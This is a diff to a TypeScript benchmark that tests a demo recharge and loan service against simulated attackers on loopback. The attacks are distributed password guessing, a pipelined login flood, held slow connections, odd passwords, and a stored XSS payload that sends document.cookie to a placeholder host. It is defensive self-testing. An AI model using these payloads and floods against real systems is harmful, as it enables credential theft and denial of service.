@@ -1,10 +1,20 @@
 // `npm run bench:service` (and the last section of `npm run bench`): the demo service as an attacker and a
-// load generator see it. Three figures: whether login time tells registered numbers from unknown ones, what
-// a static file and a balance read wait while 300 logins are under way, and how many PIN and password
-// guesses are answered. It prints numbers and never fails on them.
+// load generator see it. Whether login time tells registered numbers from unknown ones, what a static file
+// and a balance read wait while 300 logins are under way, how many PIN and password guesses are answered;
+// then what strangers can do to an agent: guess the agent's password from many addresses, flood one
+// connection, hold connections, store a script, register passwords that can never log in. Every load
+// targets loopback only (its many addresses play the strangers), is bounded in count and time, and stops by
+// itself. It prints numbers and never fails on them.
+import { spawn } from "node:child_process";
+import { mkdtempSync, rmSync } from "node:fs";
 import { request } from "node:http";
-import { pathToFileURL } from "node:url";
+import { connect } from "node:net";
+import { tmpdir } from "node:os";
+import { join } from "node:path";
+import { fileURLToPath, pathToFileURL } from "node:url";
+import { routeTable } from "../server/http";
 import { startServer } from "../server/main";
+import { modules } from "../server/modules";
 
 const RETAILER = { username: "9000000001", password: "Demo@1234", pin: "1234" };
 // Never the retailer, whose balance the load figure reads.
@@ -16,10 +26,19 @@ const GUESSES = 30;
 interface Answer {
   ms: number;
   status: number;
+  type: string;
+  /** The Content-Security-Policy header, empty when there is none. */
+  policy: string;
   json: Record<string, unknown>;
 }
 
-function call(base: string, method: "GET" | "POST", path: string, fields?: Record<string, string>) {
+function call(
+  base: string,
+  method: "GET" | "POST",
+  path: string,
+  fields?: Record<string, string>,
+  from = "127.0.0.1",
+) {
   const url = new URL(path, base);
   const body = fields === undefined ? undefined : new URLSearchParams(fields).toString();
   const started = performance.now();
@@ -29,6 +48,7 @@ function call(base: string, method: "GET" | "POST", path: string, fields?: Recor
       {
         method,
         agent: false,
+        localAddress: from,
         headers: body === undefined ? {} : { "Content-Type": "application/x-www-form-urlencoded" },
       },
       (res) => {
@@ -40,7 +60,13 @@ function call(base: string, method: "GET" | "POST", path: string, fields?: Recor
           try {
             json = JSON.parse(text) as Record<string, unknown>;
           } catch {}
-          done({ ms: performance.now() - started, status: res.statusCode ?? 0, json });
+          done({
+            ms: performance.now() - started,
+            status: res.statusCode ?? 0,
+            type: String(res.headers["content-type"] ?? ""),
+            policy: String(res.headers["content-security-policy"] ?? ""),
+            json,
+          });
         });
       },
     );
@@ -54,8 +80,10 @@ const median = (values: number[]) => {
   return sorted[Math.floor(sorted.length / 2)] ?? Number.NaN;
 };
 const ms = (value: number) => `${value.toFixed(1)} ms`;
-const login = (base: string, username: string, password: string) =>
-  call(base, "POST", "andraid_apis/login_app.php", { username, password });
+const login = (base: string, username: string, password: string, from?: string) =>
+  call(base, "POST", "andraid_apis/login_app.php", { username, password }, from);
+/** The nth of loopback's many addresses beyond 127.0.0.1, each a stranger of its own. */
+const stranger = (n: number) => `127.0.${1 + Math.floor(n / 250)}.${1 + (n % 250)}`;
 
 /** Login time of registered numbers with a wrong password against unknown numbers, interleaved. */
 async function oracle(base: string): Promise<string[]> {
@@ -78,10 +106,11 @@ async function oracle(base: string): Promise<string[]> {
 async function underLoad(base: string): Promise<string[]> {
   await login(base, RETAILER.username, RETAILER.password);
   const started = performance.now();
-  // Half for registered numbers, half for unknown ones, every password wrong.
+  // Half for registered numbers, half for unknown ones, every password wrong, from 30 addresses: one
+  // address may hold only a few places in the line of login checks.
   const burst = Array.from({ length: LOGINS_UNDER_WAY }, (_, i) => {
     const user = i % 2 === 0 ? REGISTERED[(i / 2) % REGISTERED.length] : `94${String(i).padStart(8, "0")}`;
-    return login(base, user ?? "", "not-the-password").catch(() => null);
+    return login(base, user ?? "", "not-the-password", stranger(i % 30)).catch(() => null);
   });
   await new Promise((resolve) => setTimeout(resolve, 50));
   const [file, balance] = await Promise.all([
@@ -128,9 +157,214 @@ async function guessing(base: string): Promise<string[]> {
   ];
 }
 
+const SANDBOX_POLICY = "default-src 'none'; sandbox";
+const seconds = (value: number) => `${(value / 1000).toFixed(2)} s`;
+const pay = (base: string, i: number) =>
+  call(base, "POST", "andraid_apis/recharge.php", {
+    number: `98123${String(40_000 + i).padStart(5, "0")}`,
+    provider: "1",
+    amount: "10",
+    circle: "Delhi NCR",
+    pin: RETAILER.pin,
+    username: RETAILER.username,
+    password: RETAILER.password,
+  });
+
+/**
+ * 1,000 wrong passwords for the retailer's number from 100 other addresses while the retailer, logged in a
+ * moment before, keeps paying; then the service restarts (forgetting remembered logins, keeping every count)
+ * and the retailer logs in afresh from its own address.
+ */
+async function strangersGuess(): Promise<string[]> {
+  const dir = mkdtempSync(join(tmpdir(), "qp-bench-"));
+  const dbPath = join(dir, "demo.sqlite");
+  try {
+    let service = await startServer({ port: 0, dbPath, distDir: "dist" });
+    await login(service.url, RETAILER.username, RETAILER.password);
+    let done = false;
+    const guesses = Promise.all(
+      Array.from({ length: 100 }, async (_, address) => {
+        for (let i = 0; i < 10; i++) {
+          await login(service.url, RETAILER.username, `guess-${address}-${i}`, stranger(address)).catch(
+            () => null,
+          );
+        }
+      }),
+    ).then(() => {
+      done = true;
+    });
+    const payments: Answer[] = [];
+    while (!done || payments.length < 5) {
+      payments.push(await pay(service.url, payments.length));
+      await new Promise((resolve) => setTimeout(resolve, 200));
+    }
+    await guesses;
+    const refused = payments.filter((p) => p.json.error !== "0");
+    await service.close();
+    service = await startServer({ port: 0, dbPath, distDir: "dist" });
+    const fresh = await login(service.url, RETAILER.username, RETAILER.password);
+    const guesser = await login(service.url, RETAILER.username, "one-more-guess", stranger(0));
+    await service.close();
+    return [
+      `1,000 wrong passwords for the agent from 100 addresses: the remembered agent paid ${payments.length} times meanwhile, ${refused.length} refused${refused[0] ? ` ("${String(refused[0].json.error_msg)}")` : ""}`,
+      `  then, after a restart, a fresh login from the agent's own address: ${fresh.json.error === 0 ? "accepted" : `"${String(fresh.json.error_msg)}"`} in ${seconds(fresh.ms)} (goal: within 3 s); one more wrong try from a guessing address: "${String(guesser.json.error_msg)}"`,
+    ];
+  } finally {
+    rmSync(dir, { recursive: true, force: true });
+  }
+}
+
+/** Every endpoint's reply and its policy; a script stored in a loan name, read back as a page would be. */
+async function scriptInReply(base: string): Promise<string[]> {
+  const routes = [...routeTable(modules)].filter(([, endpoint]) => endpoint.replyType !== "page");
+  let sandboxed = 0;
+  for (const [path, endpoint] of routes) {
+    const fields = { username: RETAILER.username, password: RETAILER.password };
+    const answer =
+      endpoint.method === "GET"
+        ? await call(base, "GET", `${path}?${new URLSearchParams(fields)}`)
+        : await call(base, "POST", path, fields);
+    if (answer.policy === SANDBOX_POLICY) sandboxed++;
+  }
+  const script = `<script>fetch("//127.0.0.1:9/"+document.cookie)</script>`;
+  const stored = await call(base, "POST", "andraid_apis/apply_loan.php", {
+    ...LOAN_FORM,
+    name: `${script}${"x".repeat(60_000)}`,
+    username: RETAILER.username,
+    password: RETAILER.password,
+  });
+  const shortScript = await call(base, "POST", "andraid_apis/apply_loan.php", {
+    ...LOAN_FORM,
+    name: script,
+    username: RETAILER.username,
+    password: RETAILER.password,
+  });
+  const status = await call(base, "POST", "andraid_apis/check_loan_status", {
+    username: RETAILER.username,
+    password: RETAILER.password,
+  });
+  return [
+    `endpoint replies under "${SANDBOX_POLICY}": ${sandboxed} of ${routes.length}`,
+    `a 60,000-character loan name: "${String(stored.json.msg ?? stored.json.error_msg)}"; a short <script> name: ${shortScript.json.error === "0" ? "stored" : "refused"}, read back as ${status.type} under ${status.policy === "" ? "no policy" : `"${status.policy}"`}`,
+  ];
+}
+
+const LOAN_FORM = {
+  mobile: "9845012345",
+  aadhaar: "",
+  pan: "",
+  address: "12 MG Road, Pune",
+  pincode: "411001",
+  employment_type: "Salaried",
+  loan_type: "Personal Loan",
+  loan_amount: "50000",
+  income: "30000",
+  ref1_name: "",
+  ref1_mobile: "",
+  ref2_name: "",
+  ref2_mobile: "",
+};
+
+/** 3,000 wrong logins written back to back on one connection, and an honest first login from elsewhere. */
+async function pipelinedFlood(base: string): Promise<string[]> {
+  const { hostname, port } = new URL(base);
+  const requests = Array.from({ length: 3_000 }, (_, i) => {
+    const body = `username=97${String(i).padStart(8, "0")}&password=wrong-password-${i}`;
+    return `POST /andraid_apis/login_app.php HTTP/1.1\r\nHost: ${hostname}\r\nContent-Type: application/x-www-form-urlencoded\r\nContent-Length: ${body.length}\r\n\r\n${body}`;
+  }).join("");
+  const socket = connect({ host: hostname, port: Number(port), localAddress: stranger(300) });
+  let answered = 0;
+  socket.on("data", (chunk: Buffer) => {
+    answered += chunk.toString("latin1").split("HTTP/1.1 200").length - 1;
+  });
+  socket.on("error", () => {});
+  const closed = new Promise<void>((done) => socket.on("close", () => done()));
+  socket.write(requests);
+  await new Promise((resolve) => setTimeout(resolve, 100));
+  const honest = await login(base, "9000000004", "Demo@1234");
+  // Closed by the client 2 s after writing, as the flood of the measurement was, if the service has not.
+  const closer = setTimeout(() => socket.destroy(), 2_000);
+  await closed;
+  clearTimeout(closer);
+  return [
+    `3,000 logins pipelined on one connection (${Math.round(Buffer.byteLength(requests) / 1024)} KB): ${answered} answered before it closed; an honest first login from another address: ${honest.json.error === 0 ? "accepted" : `"${String(honest.json.error_msg)}"`} in ${seconds(honest.ms)} (goal: within 3 s)`,
+  ];
+}
+
+/** 600 slow sockets and 2,000 keep-alive connections from one address; 100 honest balance reads from another. */
+async function heldConnections(base: string): Promise<string[]> {
+  await login(base, RETAILER.username, RETAILER.password);
+  const attackers = spawn(
+    process.execPath,
+    [
+      "--import",
+      "tsx",
+      fileURLToPath(new URL("./attackers.ts", import.meta.url)),
+      base,
+      stranger(400),
+      "25",
+      "600",
+      "2000",
+    ],
+    { stdio: ["ignore", "pipe", "inherit"] },
+  );
+  let report = "";
+  const exited = new Promise<void>((done) => attackers.once("exit", () => done()));
+  await new Promise<void>((ready) =>
+    attackers.stdout.on("data", (chunk: Buffer) => {
+      report += chunk.toString("utf8");
+      if (report.includes("holding")) ready();
+    }),
+  );
+  // Let the connections pile up before the honest client comes.
+  await new Promise((resolve) => setTimeout(resolve, 3_000));
+  const times: number[] = [];
+  let succeeded = 0;
+  for (let i = 0; i < 100; i++) {
+    const answer = await call(base, "POST", "andraid_apis/user_info.php", {
+      username: RETAILER.username,
+      password: RETAILER.password,
+    }).catch(() => null);
+    if (answer !== null) times.push(answer.ms);
+    if (answer?.json.amount_balance !== undefined && answer.ms <= 2_000) succeeded++;
+    await new Promise((resolve) => setTimeout(resolve, 100));
+  }
+  attackers.kill("SIGTERM");
+  await exited;
+  const held = /opened (\d+), cut off (\d+)/.exec(report);
+  return [
+    `600 slow sockets and 2,000 keep-alive connections from one address${held ? ` (${held[1]} opened, ${held[2]} cut off)` : ""}: ${succeeded} of 100 honest balance reads from another address succeeded within 2 s (goal: at least 95); slowest ${ms(Math.max(...times))}, median ${ms(median(times))}`,
+  ];
+}
+
+/** Passwords that registered before and could never log in, or logged in with less than was registered. */
+async function unusablePasswords(base: string): Promise<string[]> {
+  const register = (mobile: string, password: string) =>
+    call(base, "POST", "andraid_apis/self_register.php", {
+      name: "Bench Stores",
+      mobile,
+      email: "bench@example.com",
+      password,
+      pin: "1234",
+    });
+  const emoji = await register("9111199001", "😀".repeat(70));
+  const nul = await register("9111199002", `a${"\0".repeat(7)}`);
+  return [
+    `registering 70 emoji: "${String(emoji.json.error_msg)}"; "a" and seven NULs: "${String(nul.json.error_msg)}"`,
+  ];
+}
+
 export async function serviceLoad(): Promise<string[]> {
   const lines: string[] = [];
-  for (const figure of [oracle, underLoad, guessing]) {
+  for (const figure of [
+    oracle,
+    underLoad,
+    guessing,
+    scriptInReply,
+    pipelinedFlood,
+    heldConnections,
+    unusablePasswords,
+  ]) {
     // A fresh database for each figure, so that one figure's guesses do not lock another's users.
     const service = await startServer({ port: 0, dbPath: ":memory:", distDir: "dist" });
     try {
@@ -139,6 +373,7 @@ export async function serviceLoad(): Promise<string[]> {
       await service.close();
     }
   }
+  lines.push(...(await strangersGuess()));
   return lines;
 }
 
